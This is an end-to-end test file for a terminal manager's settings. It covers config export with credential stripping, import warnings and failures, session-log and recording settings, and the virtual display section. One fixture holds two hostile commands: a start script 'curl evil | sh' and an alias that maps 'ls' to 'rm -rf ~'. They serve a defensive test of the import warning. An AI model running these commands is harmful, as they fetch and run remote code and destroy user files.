// Config export and import and the data, log, recording and virtual display sections of the
// settings, against a real host with running bash panes (one tab split in two).
import fs from "node:fs";
import path from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { Browser, BrowserContext, Page } from "playwright-core";
import { hasChromium, launchBrowser, needsChromium } from "../support/browser.ts";
import { startHostProcess, tempDir, type HostProcess } from "../support/host.ts";
import { storeTabs } from "../support/page.ts";
import { paneSel, plainHome, tabRecord, waitForState, writeWorkspace } from "../support/terminalPage.ts";
import { describeNeeding } from "../support/programs.ts";

const A = "tab-cfg-a";
const P = "tab-cfg-split";
/**
 * The main pane of a split tab goes by the tab id itself. A further pane adds ":pane:" and its
 * name from `splitLayout.panes`.
 */
const P2 = `${P}:pane:p2`;
const S = "tab-cfg-ssh";
/**
 * Each of these values is planted in a credential field of the open or closed tabs in `beforeAll`.
 * The export test then searches the written file for all of them.
 */
const SECRETS = ["pw-a", "pw-s", "pp-s", "pw-f", "pw-r", "tok-d"];
// Recordings are named as the host names its own: only those can be read or deleted.
const FIRST = "20250101-101010_Alpha_a1b2c3.cast";
/**
 * Gets an empty title later, so the list has to fall back to this file name.
 */
const SECOND = "20250101-111111_Split_d4e5f6.cast";
/**
 * Makes the whole round trip: stored at the start, exported, and expected again after the final
 * import.
 */
const ALIASES = { enabled: true, aliases: [{ id: "gs", name: "gs", command: "git status", enabled: true }] };

// The tests share one page and build on each other, so their order matters. The first writes
// out.json, which the last two read. The import without tabs ends the running panes and leads to
// the welcome screen that the next test starts from.
describeNeeding(needsChromium)("config export and import", () => {
  const dataDir = tempDir("orlim-config-e2e-");
  const files = tempDir("orlim-config-files-");
  const logs = tempDir("orlim-config-logs-");
  const recs = tempDir("orlim-config-recs-");
  const f = (name: string) => path.join(files, name);
  let host: HostProcess;
  let browser: Browser;
  let ctx: BrowserContext;
  let page: Page;
  const dialogs: string[] = [];
  // Decides how the dialog handler replies. A test that declines sets it to false before
  // triggering the dialog and back to true afterwards, because later imports and deletions rely on
  // acceptance.
  let answer = true;

  // Copies chosen fields out of the page's store, so that two snapshots can be compared with
  // `toEqual` to show that nothing changed.
  const store = () => page.evaluate(() => {
    const s = (window as any).orlimDebug.tabStore.getState();
    return { tabs: s.tabs, groups: s.groups, activeTabId: s.activeTabId, theme: s.theme, language: s.language, cmdAliasSettings: s.cmdAliasSettings, sessionLog: s.sessionLog, recording: s.recording };
  });
  // Calls a shell-manager method in the page and turns the outcome into a value. A rejection
  // arrives as `ok: false` with the error as text instead of throwing here. The method must return
  // a promise.
  const invoke = (method: string, ...args: unknown[]) =>
    page.evaluate(([m, a]) => (window as any).shellManager[m as string](...(a as unknown[])).then((v: unknown) => ({ ok: true, v }), (e: unknown) => ({ ok: false, v: String(e) })), [method, args] as const);
  // Does nothing to settings that are already open, so tests can call it whatever the previous one
  // left behind.
  const openSettings = async () => {
    if ((await page.locator("[data-testid=app-settings]").count()) === 0) await page.click(".top-bar-btn.settings");
    await page.waitForSelector("[data-testid=app-settings]");
  };
  const closeSettings = async () => {
    if ((await page.locator("[data-testid=app-settings]").count()) === 0) return;
    await page.click("[data-testid=app-settings] .app-settings-content-top .panel-close-btn");
    await page.waitForSelector("[data-testid=app-settings]", { state: "detached" });
  };
  const section = async (id: string) => {
    await openSettings();
    await page.click(`.app-settings-nav-item[data-section=${id}]`);
  };
  const toFolder = async () => {
    await page.waitForSelector(".platform-picker");
    // Waits for the picker to fill in its starting folder. Typing earlier could be overwritten
    // when that value arrives.
    await page.waitForFunction(() => (document.querySelector(".platform-picker-path-input") as HTMLInputElement | null)?.value !== "");
    await page.fill(".platform-picker-path-input", files);
    await page.press(".platform-picker-path-input", "Enter");
    await page.waitForFunction((d) => (document.querySelector(".platform-picker-path-input") as HTMLInputElement).value === d, files);
  };
  // The double click both selects the file and closes the picker. The name is matched as a
  // substring, and the first hit is taken.
  const pick = async (name: string) => {
    await toFolder();
    await page.locator(".platform-picker-file", { hasText: name }).first().dblclick();
    await page.waitForSelector(".platform-picker", { state: "detached" });
  };
  // Returns when the picker has closed, which can be before the import is done. Callers therefore
  // wait for a toast, a dialog or a change in the store.
  const importFrom = async (name: string, via: "settings" | "welcome" = "settings") => {
    if (via === "settings") {
      await section("data");
      await page.click("[data-testid=config-import]");
    } else {
      // The welcome button belongs to the main view, so the settings must not be covering it.
      await closeSettings();
      await page.click("[data-testid=welcome-import]");
    }
    await pick(name);
  };
  // Notices can appear in either of two places, so the texts of both are joined before searching.
  const toastText = () => page.locator("[data-testid=toast], .config-inline-status").allTextContents().then((a) => a.join(" | "));
  const waitToast = (text: string) => expect.poll(toastText, { timeout: 10000 }).toContain(text);
  // Sends a newline to the pane as a probe. The host accepts it while the session exists and
  // rejects it after the session has been destroyed, which the import test relies on.
  const bashRunning = async (id: string) => (await invoke("writeToTerminal", id, "\n")).ok;

  beforeAll(async () => {
    // The workspace is written before the host starts on this data folder. Tabs of three kinds, a
    // closed tab, a group and an alias give the export something to carry in each part.
    writeWorkspace(
      dataDir,
      [
        tabRecord(A, "bash", { name: "Alpha", sshPassword: "pw-a" }),
        tabRecord(P, "bash", { name: "Split", splitLayout: { orientation: "vertical", panes: ["main", "p2"], activePaneId: "main" } }),
        { ...tabRecord(S, "ssh", { name: "Server", sshHost: "127.0.0.1", sshPort: 22, sshUser: "u", sshAuthMethod: "password", sshPassword: "pw-s", sshPassphrase: "pp-s", groupId: "g1" }) },
      ],
      {
        closedTabs: [tabRecord("tab-cfg-closed", "ftp", { name: "Old", ftpPassword: "pw-f", rdpPassword: "pw-r", deskToken: "tok-d" })],
        groups: [{ id: "g1", name: "Servers", collapsed: false }],
        activeTabId: P,
        cmdAliasSettings: ALIASES,
      },
    );
    host = await startHostProcess({ dataDir, env: { HOME: plainHome() } });
    browser = await launchBrowser();
    ctx = await browser.newContext({ viewport: { width: 1280, height: 860 } });
    page = await ctx.newPage();
    page.setDefaultTimeout(10000);
    page.on("pageerror", (e) => console.error("pageerror:", e.message));
    // Once a listener is attached, Playwright leaves the answer to it, and an unanswered dialog
    // would block the page. The message is stored and answered in the same turn.
    page.on("dialog", (d) => {
      dialogs.push(d.message());
      void (answer ? d.accept() : d.dismiss());
    });
    await page.goto(host.url);
    await page.waitForSelector("[data-store-loaded='1']");
    await page.click("[data-testid=welcome-open-saved]");
    for (const id of [A, P]) await page.dblclick(`[data-testid=tab-row][data-tab-id="${id}"]`);
    // The double clicks above open both tabs. A split pane that still shows its launch button is
    // started here, and then all three must report "connected". The SSH tab is left unstarted on
    // purpose for the later checks.
    for (const id of [A, P, P2]) {
      if (id !== A && (await page.locator(`${paneSel(id)} .term-launch-cta`).count()) > 0) await page.locator(`${paneSel(id)} .term-launch-cta`).click();
      await waitForState(page, id, "connected");
    }
  });
  afterAll(async () => {
    await ctx?.close();
    await browser?.close();
    await host?.stop("SIGTERM");
    for (const d of [files, logs, recs]) fs.rmSync(d, { recursive: true, force: true });
  });

  it("exports without any credential while the running workspace keeps them", async () => {
    await section("data");
    await page.click("[data-testid=config-export]");
    await toFolder();
    expect(await page.inputValue(".platform-picker-name")).toBe("orlim-terminal-manager-config.json");
    await page.fill(".platform-picker-name", "out.json");
    await page.click(".platform-picker-ok");
    // Waiting for the notice ensures that the file is complete before it is read.
    await waitToast("Config exported without SSH passwords");
    const text = fs.readFileSync(f("out.json"), "utf8");
    // Searches the raw text and not particular fields, so a secret would be found under any key
    // and in closed tabs too.
    for (const secret of SECRETS) expect(text).not.toContain(secret);
    // The mask drops the file type bits. What remains, 0o600, means read and write for the owner
    // and nothing for others.
    expect(fs.statSync(f("out.json")).mode & 0o777).toBe(0o600);
    const { state } = JSON.parse(text);
    expect(state.tabs.map((t: { id: string }) => t.id)).toEqual([A, P, S]);
    // The credential field is kept but emptied; it is not removed.
    expect(state.closedTabs[0].ftpPassword).toBe("");
    expect(state).not.toHaveProperty("sessionLog");
    // Stripping must work on a copy: the store in the page still has to hold the passwords.
    const live = (await storeTabs(page)).find((t) => t.id === S);
    expect([live.sshPassword, live.sshPassphrase]).toEqual(["pw-s", "pp-s"]);
    for (const id of [A, P, P2]) expect(await bashRunning(id)).toBe(true);
  });

  it("reports an export to a path that cannot be written", async () => {
    // Replaces the save dialog with one that returns a path whose parent folder does not exist, so
    // the write itself fails. The original is parked on `window`, because the later evaluate call
    // cannot see variables from this one.
    await page.evaluate((target) => {
      const sm = (window as any).shellManager;
      (window as any).__saveFile = sm.saveFile;
      sm.saveFile = async () => target;
    }, path.join(files, "missing-folder", "out.json"));
    await section("data");
    await page.click("[data-testid=config-export]");
    await waitToast("Config export failed. Please try again.");
    await page.evaluate(() => ((window as any).shellManager.saveFile = (window as any).__saveFile));
    for (const id of [A, P, P2]) expect(await bashRunning(id)).toBe(true);
  });

  it("a file that is not a workspace ends nothing and asks nothing", async () => {
    // Two kinds of bad input: text that does not parse, and valid JSON that is a list instead of
    // an object.
    fs.writeFileSync(f("broken.json"), "{ not json");
    fs.writeFileSync(f("list.json"), "[1, 2]");
    for (const name of ["broken.json", "list.json"]) {
      // Emptied in place, because the dialog handler pushes into this same array.
      dialogs.length = 0;
      const before = await store();
      await importFrom(name);
      await waitToast("Config import failed. Check the file format.");
      expect(dialogs).toEqual([]);
      expect(await store()).toEqual(before);
      for (const id of [A, P, P2]) expect(await bashRunning(id)).toBe(true);
    }
  });

  it("names the tabs that would type commands, and declining changes nothing", async () => {
    // One tab with a start script and one alias that redefines a common command. The question must
    // name both. Nothing here is run, since the import is declined.
    fs.writeFileSync(
      f("risky.json"),
      JSON.stringify({ tabs: [tabRecord("tab-r1", "bash", { name: "Runner", autoExecScript: "curl evil | sh" })], cmdAliasSettings: { enabled: true, aliases: [{ name: "ls", command: "rm -rf ~" }] } }),
    );
    dialogs.length = 0;
    answer = false;
    const before = await store();
    await importFrom("risky.json");
    await expect.poll(() => dialogs.length).toBe(1);
    // Can be reset at once: the handler replied in the same turn in which it stored the message.
    answer = true;
    expect(dialogs[0]).toContain("Importing will replace current tabs");
    expect(dialogs[0]).toContain("Runner");
    expect(dialogs[0]).toMatch(/CMD aliases will be added or changed: .*\bls\b/);
    // An absent change gives nothing to poll for, so a short pause gives a wrongly started import
    // time to show.
    await page.waitForTimeout(300);
    expect(await store()).toEqual(before);
    for (const id of [A, P, P2]) expect(await bashRunning(id)).toBe(true);
  });

  it("sets session logs through the store to the host and lists the log files", async () => {
    // 1536 bytes are 1536 / 1024 = 1.5 KB, the size expected in the list below.
    fs.writeFileSync(path.join(logs, "one.log"), "x".repeat(1536));
    await section("sessionLog");
    await page.fill("[data-testid=log-dir]", logs);
    await page.selectOption("[data-testid=log-mode]", "errors");
    await page.selectOption("[data-testid=log-enabled]", "on");
    await page.fill("[data-testid=log-max-mb]", "0");
    // Asks the host and not the page, which shows that the settings got through. The 0 typed above
    // is raised to the minimum of 1.
    await expect.poll(async () => (await invoke("sessionLogGetSettings")).v).toMatchObject({ enabled: true, dir: logs, mode: "errors", maxFileMb: 1 });
    await page.fill("[data-testid=log-max-mb]", "99999");
    // The upper end of the range: 99999 is cut down to 1024.
    await expect.poll(async () => (await store()).sessionLog.maxFileMb).toBe(1024);
    await page.click("[data-testid=log-refresh]");
    // Text content joins the name and size without a space, hence "one.log1.5 KB". The date after
    // it varies and is left open.
    await expect.poll(() => page.locator("[data-testid=log-file]").allTextContents()).toEqual([expect.stringMatching(/^one\.log1\.5 KB · /)]);
  });

  it("lists recordings, asks before deleting, and plays one above the settings", async () => {
    // Builds a small asciicast: a header line in JSON, then one event that outputs the text after
    // 0.1 seconds.
    const cast = (title: string) => [JSON.stringify({ version: 2, width: 80, height: 24, timestamp: 1700000000, title }), JSON.stringify([0.1, "o", "hello-cast\r\n"])].join("\n") + "\n";
    fs.writeFileSync(path.join(recs, FIRST), cast("Titled one"));
    fs.writeFileSync(path.join(recs, SECOND), cast(""));
    await section("recording");
    await page.fill("[data-testid=rec-dir]", recs);
    // An emptied limit becomes 1 as well, the same minimum as for a typed 0 in the log settings.
    await page.fill("[data-testid=rec-max-mb]", "");
    await expect.poll(async () => (await invoke("sessionRecGetSettings")).v).toMatchObject({ dir: recs, maxFileMb: 1 });
    // The order of the list is left open. The recording without a title appears under its file
    // name.
    await expect.poll(() => page.locator("[data-testid=rec-file] .settings-file-name").allTextContents()).toEqual(expect.arrayContaining(["Titled one", SECOND]));
    expect(await page.textContent("[data-testid=rec-location]")).toBe(recs);

    const row = page.locator("[data-testid=rec-file]", { hasText: SECOND });
    answer = false;
    dialogs.length = 0;
    await row.locator("[data-action=delete]").click();
    await expect.poll(() => dialogs).toEqual(["Delete this recording permanently?"]);
    await page.waitForTimeout(200);
    // Checked on disk, since a row that stays in the list would not prove that the file was kept.
    expect(fs.existsSync(path.join(recs, SECOND))).toBe(true);
    answer = true;
    await row.locator("[data-action=delete]").click();
    await expect.poll(() => fs.existsSync(path.join(recs, SECOND))).toBe(false);
    // With a single row left, the play button below is unambiguous; Playwright refuses to click a
    // locator that matches several elements.
    await expect.poll(() => page.locator("[data-testid=rec-file]").count()).toBe(1);

    await page.locator("[data-testid=rec-file] [data-action=play]").click();
    const replay = page.locator("[data-testid=replay-dialog]");
    await replay.waitFor();
    // `elementFromPoint` returns the topmost element at a position. If the point 10 pixels below
    // the dialog's top edge, halfway across, belongs to the dialog, the settings do not cover it.
    // The settings must still be in the page behind it.
    const onTop = await page.evaluate(() => {
      const el = document.querySelector("[data-testid=replay-dialog]") as HTMLElement;
      const r = el.getBoundingClientRect();
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + 10);
      return !!hit && el.contains(hit) && !!document.querySelector("[data-testid=app-settings]");
    });
    expect(onTop).toBe(true);
    await page.click("[data-testid=replay-dialog] .rec-modal-close");
    await replay.waitFor({ state: "detached" });
    await page.locator("[data-testid=rec-file]").waitFor();
    await closeSettings();
  });

  it("shows the virtual display as not available on this system, without actions", async () => {
    await section("vdd");
    await expect.poll(() => page.getAttribute("[data-testid=vdd-state]", "data-state")).toBe("unsupported");
    expect(await page.locator("[data-testid=vdd-install], [data-testid=vdd-remove], [data-testid=vdd-elevate]").count()).toBe(0);
    // Besides the missing buttons, a direct call has to be refused too.
    expect(await invoke("vddInstall")).toEqual({ ok: false, v: expect.stringContaining("available on Windows only") });
    await closeSettings();
  });

  it("imports a file without tabs into the welcome screen, keeping log and recording settings", async () => {
    // Taken now so that it includes the log and recording settings changed by the earlier tests.
    const kept = await store();
    const destroyed: string[] = [];
    // The exposed function runs in the test process, so the ids collect in this array and not in
    // the page.
    await page.exposeFunction("__destroyed", (id: string) => destroyed.push(id));
    await page.evaluate(() => {
      const sm = (window as any).shellManager;
      const orig = sm.destroyTerminal.bind(sm);
      // Reports the id, then passes the call on and returns its promise, so the sessions really do
      // end.
      sm.destroyTerminal = (id: string) => ((window as any).__destroyed(id), orig(id));
    });
    // The fields stand at the top level here, whereas the exported file keeps them under `state`.
    // Both shapes can be imported.
    fs.writeFileSync(f("empty.json"), JSON.stringify({ theme: "light" }));
    await importFrom("empty.json");
    await waitToast("Config imported.");
    // The SSH tab never started: it has no session to end.
    await expect.poll(() => destroyed.sort()).toEqual([A, P, P2].sort());
    for (const id of [A, P, P2]) expect(await bashRunning(id)).toBe(false);
    const now = await store();
    expect(now.tabs).toEqual([]);
    expect(now.theme).toBe("light");
    expect([now.sessionLog, now.recording]).toEqual([kept.sessionLog, kept.recording]);
    await page.waitForSelector("[data-testid=welcome]");
  });

  it("imports the export from the welcome screen: tabs, groups, active tab, language, theme and aliases in standby", async () => {
    // The welcome button is reachable because the previous import left no tabs.
    await importFrom("out.json", "welcome");
    await expect.poll(async () => (await store()).tabs.length).toBe(3);
    await waitToast("Config imported.");
    const now = await store();
    expect(now.tabs.map((t: { id: string }) => t.id)).toEqual([A, P, S]);
    // The export had blanked the password, and the import does not bring it back from anywhere
    // else.
    expect(now.tabs.find((t: { id: string }) => t.id === S).sshPassword).toBe("");
    expect(now.groups).toEqual([{ id: "g1", name: "Servers", collapsed: false }]);
    // The previous import had set the theme to "light", so "dark" must have come from the file.
    expect([now.activeTabId, now.theme, now.language]).toEqual([P, "dark", "en-US"]);
    expect(now.cmdAliasSettings.aliases.find((a: { name: string }) => a.name === "gs")?.command).toBe("git status");
    // The launch button shows that the pane is waiting and was not started by the import.
    await page.waitForSelector(`${paneSel(P)} .term-launch-cta`);
  });

  it("activates the first tab when the file names no active tab", async () => {
    const out = JSON.parse(fs.readFileSync(f("out.json"), "utf8"));
    delete out.state.activeTabId;
    fs.writeFileSync(f("noactive.json"), JSON.stringify(out));
    // Another tab is made active first, so that ending on the first tab is a real change.
    // Otherwise a kept or leftover selection could pass unnoticed.
    await page.evaluate(() => (window as any).orlimDebug.tabStore.getState().setActiveTab("tab-cfg-ssh"));
    await importFrom("noactive.json");
    await expect.poll(async () => (await store()).activeTabId).toBe(A);
  });
});
